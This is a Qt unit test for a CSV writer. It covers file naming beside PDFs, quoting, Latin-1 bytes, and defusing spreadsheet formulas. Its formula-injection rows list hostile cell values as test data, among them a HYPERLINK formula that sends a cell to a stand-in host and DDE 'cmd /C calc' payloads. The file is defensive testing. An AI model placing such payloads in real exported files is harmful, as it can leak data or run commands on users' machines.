/*
 * Tests the CSV files that VfCsvFile writes beside reports: the name derived from a PDF path, and
 * the bytes of each line. A line is built with appendCells or appendLine, and bytes() returns the
 * whole file. Every cell is quoted and cells are joined by ';'. Each line ends in CRLF, and each
 * character is written as one Latin-1 byte. A cell that a spreadsheet could run as a formula gets
 * a leading "'", but numbers in the default QLocale stay as they are.
 */
#include "VfCsvFile.h"

#include <QtTest>

// The CSV files written beside reports.
class TestCsvFile : public QObject
{
    Q_OBJECT

private slots:
    // Only the last suffix is replaced, and an upper-case ".PDF" is replaced too; the ".pdf"
    // inside "reports.pdf.d" stays, and a path without a suffix gets ".csv" appended.
    void nameBesidePdf_data()
    {
        QTest::addColumn<QString>("pdf");
        QTest::addColumn<QString>("csv");
        QTest::newRow("plain") << "/tmp/day.pdf"
                               << "/tmp/day.csv";
        QTest::newRow("only the final suffix") << "reports.pdf.d/day.pdf"
                                               << "reports.pdf.d/day.csv";
        QTest::newRow("upper case") << "data/run7.PDF"
                                    << "data/run7.csv";
        QTest::newRow("no suffix") << "day"
                                   << "day.csv";
    }

    void nameBesidePdf()
    {
        QFETCH(QString, pdf);
        QFETCH(QString, csv);
        QCOMPARE(VfCsvFile::besidePdf(pdf), csv);
    }

    void linesAreQuotedLatin1WithCrLf()
    {
        VfCsvFile csv;
        csv.appendCells({QStringLiteral("Event 1")});
        // TrailingSeparator puts a ';' after the last cell, giving "\"a\";\"0.12\";\r\n".
        csv.appendCells({QStringLiteral("a"), QStringLiteral("0.12")},
                        VfCsvFile::TrailingSeparator);
        // An embedded quote is doubled inside the quoted cell, so say "hi" is written as "say
        // ""hi""".
        csv.appendCells({QStringLiteral("Wet temp [\u00b0C]"), QStringLiteral("say \"hi\"")});
        // An instrument's text keeps every character, one byte each.
        csv.appendCells({QStringLiteral("n\u00ba3 \u00e7 \u00b5 \u00ff")});
        // An empty text is written as a bare CRLF, with no quotes.
        csv.appendLine(QString());
        // The literal is split after \xb0 and \xba because a C++ hex escape is greedy; "C" and "3"
        // are hex digits and would otherwise join the escape.
        QCOMPARE(csv.bytes(), QByteArray("\"Event 1\"\r\n"
                                         "\"a\";\"0.12\";\r\n"
                                         "\"Wet temp [\xb0"
                                         "C]\";\"say \"\"hi\"\"\"\r\n"
                                         "\"n\xba"
                                         "3 \xe7 \xb5 \xff\"\r\n"
                                         "\r\n"));
    }

    // A text that a spreadsheet would run as a formula gets a "'" before it;
    // numbers, signed ones too, in the locale the reports write them, and
    // the mark of an empty value are written as before.
    void formulasAreInertNumbersStay_data()
    {
        // The locale column sets the default QLocale, because whether a signed cell counts as a
        // number depends on it; for example, "-1.234,50" is a number only in the Brazilian
        // Portuguese row.
        QTest::addColumn<QLocale>("locale");
        QTest::addColumn<QString>("cell");
        QTest::addColumn<QByteArray>("written");
        const QLocale c = QLocale::c();
        const QLocale english(QLocale::English, QLocale::UnitedStates);
        const QLocale portuguese(QLocale::Portuguese, QLocale::Brazil);
        QTest::newRow("sum") << c << "=1+1" << QByteArray("\"'=1+1\"");
        QTest::newRow("link") << c << "=HYPERLINK(\"http://x/?leak=\"&A1,\"Click\")"
                              << QByteArray(
                                     "\"'=HYPERLINK(\"\"http://x/?leak=\"\"&A1,\"\"Click\"\")\"");
        QTest::newRow("command") << c << "=cmd|' /C calc'!A0"
                                 << QByteArray("\"'=cmd|' /C calc'!A0\"");
        QTest::newRow("plus") << c << "+1+cmd|' /C calc'!A0"
                              << QByteArray("\"'+1+cmd|' /C calc'!A0\"");
        QTest::newRow("minus") << c << "-1+1" << QByteArray("\"'-1+1\"");
        QTest::newRow("at") << c << "@SUM(1+1)*cmd|' /C calc'!A0"
                            << QByteArray("\"'@SUM(1+1)*cmd|' /C calc'!A0\"");
        QTest::newRow("tab") << c << "\t=1+1" << QByteArray("\"'\t=1+1\"");
        QTest::newRow("carriage return") << c << "\r=1+1" << QByteArray("\"'\r=1+1\"");
        QTest::newRow("tab before a number") << c << "\t-1" << QByteArray("\"'\t-1\"");
        // Any control character first: a spreadsheet may drop it, or end
        // the cell at a NUL, and read what follows.
        QTest::newRow("NUL") << c << QString(QChar(0)) + "=1+1" << QByteArray("\"'\0=1+1\"", 8);
        QTest::newRow("line feed") << c << "\n=1+1" << QByteArray("\"'\n=1+1\"");
        QTest::newRow("escape") << c << "\x1b=1+1" << QByteArray("\"'\x1b=1+1\"");
        QTest::newRow("delete") << c << "\x7f-1" << QByteArray("\"'\x7f-1\"");
        QTest::newRow("C1 control")
            << c << QString(QChar(0x85)) + "=1+1" << QByteArray("\"'\x85=1+1\"");
        // A lone "-" and "-inf" are not numbers, so they get the mark, while "---" (the
        // empty-value mark) below does not.
        QTest::newRow("a lone minus") << c << "-" << QByteArray("\"'-\"");
        QTest::newRow("not finite") << c << "-inf" << QByteArray("\"'-inf\"");
        QTest::newRow("empty value") << c << "---" << QByteArray("\"---\"");
        QTest::newRow("negative") << c << "-12.50" << QByteArray("\"-12.50\"");
        QTest::newRow("signed") << c << "+3.1" << QByteArray("\"+3.1\"");
        QTest::newRow("exponent") << c << "-1e+39" << QByteArray("\"-1e+39\"");
        QTest::newRow("grouped") << english << "-1,234.50" << QByteArray("\"-1,234.50\"");
        QTest::newRow("decimal comma") << portuguese << "-1.234,50" << QByteArray("\"-1.234,50\"");
        QTest::newRow("a point in a comma locale")
            << portuguese << "-0.25" << QByteArray("\"-0.25\"");
        QTest::newRow("plain text") << c << "OL" << QByteArray("\"OL\"");
        QTest::newRow("formula later") << c << "a=1+1" << QByteArray("\"a=1+1\"");
    }

    void formulasAreInertNumbersStay()
    {
        QFETCH(QLocale, locale);
        QFETCH(QString, cell);
        QFETCH(QByteArray, written);
        // The locale is restored to C before QCOMPARE, because a failing compare returns at once
        // and would leave the default changed for the rows that follow.
        QLocale::setDefault(locale);
        VfCsvFile csv;
        // The second cell "Event 1" shows that the "'" is added only to the cell under test.
        csv.appendCells({cell, QStringLiteral("Event 1")}, VfCsvFile::TrailingSeparator);
        QLocale::setDefault(QLocale::c());
        QCOMPARE(csv.bytes(), written + ";\"Event 1\";\r\n");
    }
};

// GUI-less main: these tests need no GUI application object.
QTEST_GUILESS_MAIN(TestCsvFile)
#include "tst_csvfile.moc"
